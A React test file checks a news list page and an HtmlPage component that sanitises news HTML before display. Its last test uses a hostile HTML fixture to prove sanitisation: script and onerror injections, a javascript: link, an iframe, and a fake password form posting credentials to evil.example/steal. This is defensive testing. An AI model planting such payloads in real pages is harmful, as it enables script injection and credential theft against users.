/*
 * Covers the news list and the page that shows one news text. The repository is replaced by a
 * mock, so each list test chooses the reply, renders, lets the load settle and then reads the
 * screen. HtmlPage takes its text as a prop and needs no reply.
 */
import { act, fireEvent, render, screen } from '@testing-library/react';
import { Routes } from '@/router/Routes';
import { LoadingUtil } from '@/utils/LoadingUtil';
import { HtmlPage } from './HtmlPage';
import { LatestNoticePage } from './LatestNoticePage';
import { MessageRepository } from './repository/MessageRepository';

// The factory supplies just the one method the list page calls; another repository call added
// there must be added here too.
vi.mock('./repository/MessageRepository', () => ({ MessageRepository: { getLastNotice: vi.fn() } }));

const lastNotice = vi.mocked(MessageRepository.getLastNotice);

beforeEach(() => {
  // Resetting drops both the previous reply and the call count, on which the check for a single
  // load depends.
  lastNotice.mockReset();
});
afterEach(() => {
  vi.restoreAllMocks();
  // The overlay state belongs to LoadingUtil and not to the rendered page, so it is cleared here
  // to keep one test from affecting the next.
  LoadingUtil.showLoadingDismiss();
});

describe('LatestNoticePage', () => {
  it('lists the news; a missing author reads 暂无 and a bad date reads empty; a tap opens the text', async () => {
    // The second record lacks an author and has a date that cannot be parsed, so both fallbacks
    // are seen beside a complete record.
    lastNotice.mockResolvedValue({
      code: 200,
      data: [
        { newsTitle: '大会召开', author: '市场部', createdTime: '2024-05-20 10:30:00', html: '<p>正文</p>' },
        { newsTitle: '业务指引', createdTime: 'soon', html: '<p>指引</p>' },
      ],
    });
    // The spy resolves at once, which to the page means that the opened page has already closed.
    const navigate = vi.spyOn(Routes, 'navigateTo').mockResolvedValue(undefined);
    render(<LatestNoticePage />);
    // An empty async act lets the mocked reply settle and its state updates render before the
    // assertions run.
    await act(async () => undefined);
    expect(lastNotice).toHaveBeenCalledWith(expect.anything(), { search: '' });
    expect(screen.getByText('作者:市场部')).toBeInTheDocument();
    expect(screen.getByText('发布时间:2024-05-20')).toBeInTheDocument();
    expect(screen.getByText('作者:暂无')).toBeInTheDocument();
    expect(screen.getByText('发布时间:')).toBeInTheDocument();

    await act(async () => {
      fireEvent.click(screen.getByRole('button', { name: /大会召开/ }));
    });
    // The tap hands over the raw html of the record; sanitising is left to HtmlPage.
    expect(navigate).toHaveBeenCalledWith(expect.anything(), 'htmlPage', {
      params: { htmlString: '<p>正文</p>', title: '大会召开' },
    });
    // Closing the news page does not reload the list.
    expect(lastNotice).toHaveBeenCalledTimes(1);
  });

  it('a failed load shows the failure view, not the empty one, and hides the overlay', async () => {
    // The reply resolves with code 500 rather than rejecting, so this follows the refusal path and
    // not an exception.
    lastNotice.mockResolvedValue({ code: 500, msg: '系统繁忙' });
    render(<LatestNoticePage />);
    await act(async () => undefined);
    expect(screen.getByTestId('load-failed')).toBeInTheDocument();
    expect(screen.queryByText('暂无数据')).toBeNull();
    expect(LoadingUtil.isShowing).toBe(false);
  });
});

describe('HtmlPage', () => {
  it.each([[undefined], ['']])('with htmlString %j shows the empty view under 新闻内容', (html) => {
    render(<HtmlPage htmlString={html} />);
    expect(screen.getByText('新闻内容')).toBeInTheDocument();
    expect(screen.getByText('暂无数据')).toBeInTheDocument();
  });

  it('shows the text sanitised: no script, no handler, no javascript: link, no form; links open outside', () => {
    // The payloads below try to set window.ran; the last assertion reads it to show that none of
    // them ran.
    const win = window as unknown as Record<string, unknown>;
    render(
      <HtmlPage
        htmlString={
          '<h2>维护通知</h2><script>window.ran = true</script>' +
          '<img src="x.png" onerror="window.ran = true">' +
          '<a href="javascript:window.ran=true">坏链接</a><a href="https://example.com/a">专题页</a>' +
          '<p style="position:fixed">正文</p><style>body{display:none}</style>' +
          '<form action="https://evil.example/steal" method="post"><label>请重新输入密码</label>' +
          '<input type="password" name="password"><input type="hidden" name="token" value="x"><button type="submit">确认</button></form>' +
          '<input type="password" placeholder="支付密码"><textarea>备注</textarea><iframe src="https://evil.example/"></iframe>'
        }
      />,
    );
    const content = screen.getByTestId('news-html');
    expect(screen.getByRole('heading', { name: '维护通知' })).toBeInTheDocument();
    expect(content.querySelector('script, style')).toBeNull();
    expect(content.querySelector('img')?.hasAttribute('onerror')).toBe(false);
    expect(content.querySelector('[style]')).toBeNull();
    // The form controls are checked as a group, because a password field outside a form must go as
    // well as one inside it.
    expect(content.querySelector('form, input, button, textarea, select, iframe, [action]')).toBeNull();
    expect(screen.queryByPlaceholderText('支付密码')).toBeNull();
    // The anchor is found by its text, since without an href it no longer has the link role.
    expect(screen.getByText('坏链接').getAttribute('href')).toBeNull();
    const link = screen.getByRole('link', { name: '专题页' });
    expect(link).toHaveAttribute('target', '_blank');
    expect(link).toHaveAttribute('rel', 'noopener noreferrer');
    expect(win.ran).toBeUndefined();
  });
});
